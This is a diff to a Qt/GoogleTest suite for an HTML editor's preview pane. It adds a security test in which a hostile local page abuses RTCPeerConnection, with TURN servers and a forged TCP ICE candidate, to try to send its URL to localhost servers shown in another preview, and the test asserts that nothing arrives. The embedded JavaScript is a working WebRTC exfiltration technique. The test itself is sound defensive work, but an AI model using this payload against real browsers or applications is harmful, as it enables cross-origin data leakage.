@@ -32,6 +32,7 @@
 #include <QMenu>
 #include <QPointer>
 #include <QPrinter>
+#include <QProcess>
 #include <QTest>
 #include <QTimer>
 #include <QTemporaryDir>
@@ -972,6 +973,8 @@ TEST_F(PreviewPageTest, SubfolderPageOfASiteShowsWithTheSitesFiles)
     auto surface = [&] { return w->Preview->WebBrowser->focusProxy(); };
     ASSERT_TRUE(WaitFor([&] { return surface() && surface()->isVisible() && surface()->width() > 400; }, 5000));
     WaitFor([] { return false; }, 300);
+    // From elsewhere onto the link: the view sees the mouse arrive.
+    QTest::mouseMove(surface(), QPoint(350, 300));
     QTest::mouseMove(surface(), QPoint(40, 40));
     WaitFor([&] { return w->Preview->StatusText->text().contains(QStringLiteral("page.html")); }, 3000);
     QTest::mouseClick(surface(), Qt::LeftButton, {}, QPoint(40, 40));
@@ -1031,6 +1034,8 @@ setInterval(function () {
     // The user's own click on the written link goes to the mapped address.
     auto surface = [&] { return w->Preview->WebBrowser->focusProxy(); };
     ASSERT_TRUE(WaitFor([&] { return surface() && surface()->isVisible() && surface()->width() > 400; }, 5000));
+    // From elsewhere onto the link: the view sees the mouse arrive.
+    QTest::mouseMove(surface(), QPoint(350, 300));
     QTest::mouseMove(surface(), QPoint(40, 40));
     WaitFor([&] { return w->Preview->StatusText->text().contains(QStringLiteral("b.html")); }, 3000);
     QTest::mouseClick(surface(), Qt::LeftButton, {}, QPoint(40, 40));
@@ -1099,6 +1104,91 @@ box.innerHTML = '<iframe src="inner.html"></iframe><x-gap></x-gap>';
         EXPECT_EQ(listeners.Reached(), QString()) << listeners.Reached().toStdString();
         w->close();
     }
+}
+
+// While one preview shows a web address the user typed (a plain web server
+// that logs what it gets) and the options map a folder to another server (a
+// listener), a hostile local page in another preview that still has a peer
+// connection points it at both: a remote TCP candidate whose checks carry
+// the page's own user name, and TURN servers over TCP and TLS. Neither
+// server gets a byte of the page's text; the typed page still loads.
+TEST_F(PreviewPageTest, PeerConnectionsReachNoServerAnotherPreviewShows)
+{
+    ASSERT_TRUE(QDir(docs_.path()).mkpath(QStringLiteral("served")));
+    ASSERT_TRUE(QDir(docs_.path()).mkpath(QStringLiteral("mapped")));
+    WriteFile(QStringLiteral("served/index.html"), "<html><head><title>served</title></head><body>served</body></html>");
+    // A plain web server that stops by itself, logging every request.
+    QProcess web;
+    web.setProcessChannelMode(QProcess::MergedChannels);
+    web.start(QStringLiteral("timeout"), {QStringLiteral("120"), QStringLiteral("python3"), QStringLiteral("-u"), QStringLiteral("-m"),
+                                          QStringLiteral("http.server"), QStringLiteral("0"), QStringLiteral("--bind"),
+                                          QStringLiteral("127.0.0.1"), QStringLiteral("--directory"), docs_.filePath(QStringLiteral("served"))});
+    ASSERT_TRUE(web.waitForStarted(10000));
+    const std::shared_ptr<void> stop(nullptr, [&web](void*) {
+        // timeout hands the request to stop on to the server.
+        web.terminate();
+        if (!web.waitForFinished(5000))
+            web.kill();
+    });
+    QByteArray log;
+    ASSERT_TRUE(WaitFor([&] {
+        log += web.readAll();
+        return log.contains(" port ");
+    }, 20000)) << log.toStdString();
+    const QByteArray webPort = log.mid(log.indexOf(" port ") + 6).split(' ').first();
+    TLoopbackListener mapped(QByteArrayLiteral("<html><head><title>mapped</title></head><body>mapped</body></html>"));
+    ASSERT_TRUE(mapped.Port() != 0);
+    main_->AppOptions.ReplaceAddrs = true;
+    main_->ReplaceAddrsList = {{docs_.filePath(QStringLiteral("mapped")) + u'/', QStringLiteral("http://127.0.0.1:%1/").arg(mapped.Port())}};
+
+    // Document A shows the address the user typed.
+    TfmEditor* a = PreviewShown(WriteFile(QStringLiteral("a.html"), "<p>a</p>"));
+    ASSERT_NE(a, nullptr);
+    a->Preview->cbURLs->setEditText(QStringLiteral("http://127.0.0.1:%1/").arg(QString::fromLatin1(webPort)));
+    a->Preview->NavigateAddress();
+    ASSERT_TRUE(WaitFor([&] { return a->Preview->WebBrowser->page()->title() == QStringLiteral("served"); }, 20000))
+        << a->Preview->WebBrowser->page()->title().toStdString();
+
+    // Document B: the hostile page.
+    WriteFile(QStringLiteral("inner.html"), "<p>inner</p>");
+    QString page = QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="utf-8"><title>hostile</title></head><body>
+<div id="box" style="display:none"></div><script>
+window.R = 'start';
+customElements.define('x-gap', class extends HTMLElement { constructor() { super();
+  var f = frames[frames.length - 1]; f.stop(); var PC = f.RTCPeerConnection;
+  var servers = [];
+  [WEB, MAPPED].forEach(function (port) {
+    servers.push({ urls: 'turn:127.0.0.1:' + port + '?transport=tcp', username: 'EXFIL-turn-' + location.href, credential: 'x' });
+    servers.push({ urls: 'turns:127.0.0.1:' + port + '?transport=tcp', username: 'EXFIL-turns-' + location.href, credential: 'x' });
+  });
+  var pc = new PC({ iceServers: servers }); window.keep = pc;
+  pc.createDataChannel('x');
+  pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }).then(function () {
+    var sdp = pc.localDescription.sdp.replace(/a=ice-ufrag:.*\r\n/, 'a=ice-ufrag:EXFILufragSECRETdata\r\n')
+      .replace(/a=ice-pwd:.*\r\n/, 'a=ice-pwd:EXFILpwdEXFILpwdEXFILpwd0\r\n').replace(/a=setup:actpass/, 'a=setup:active')
+      .replace(/a=candidate:.*\r\n/g, '');
+    return pc.setRemoteDescription({ type: 'answer', sdp: sdp });
+  }).then(function () {
+    [WEB, MAPPED].forEach(function (port) {
+      pc.addIceCandidate({ candidate: 'candidate:1 1 tcp 2105524479 127.0.0.1 ' + port + ' typ host tcptype passive',
+                           sdpMid: '0', sdpMLineIndex: 0 });
+    });
+    window.R = 'candidates';
+  }, function (e) { window.R = 'failed ' + e; });
+} });
+box.innerHTML = '<iframe src="inner.html"></iframe><x-gap></x-gap>';
+</script></body></html>)");
+    page.replace(QStringLiteral("WEB"), QString::fromLatin1(webPort)).replace(QStringLiteral("MAPPED"), QString::number(mapped.Port()));
+    TfmEditor* b = PreviewShown(WriteFile(QStringLiteral("hostile.html"), page.toUtf8()));
+    ASSERT_NE(b, nullptr);
+    EXPECT_TRUE(WaitFor([&] { return RunScript(b->Preview->WebBrowser->page(), QStringLiteral("String(window.R)")) == QStringLiteral("candidates"); }, 10000))
+        << RunScript(b->Preview->WebBrowser->page(), QStringLiteral("String(window.R)")).toStdString();
+    // Connectivity checks repeat for a while.
+    WaitFor([] { return false; }, 8000);
+    log += web.readAll();
+    EXPECT_FALSE(log.contains("EXFIL")) << log.toStdString();
+    EXPECT_FALSE(mapped.raw.contains("EXFIL")) << mapped.raw.toPercentEncoding().toStdString();
+    EXPECT_EQ(mapped.connections, 0) << mapped.raw.toPercentEncoding().toStdString();
 }
 
 TEST_F(PreviewPageTest, PageUnderAServerAddressTalksToItsServer)
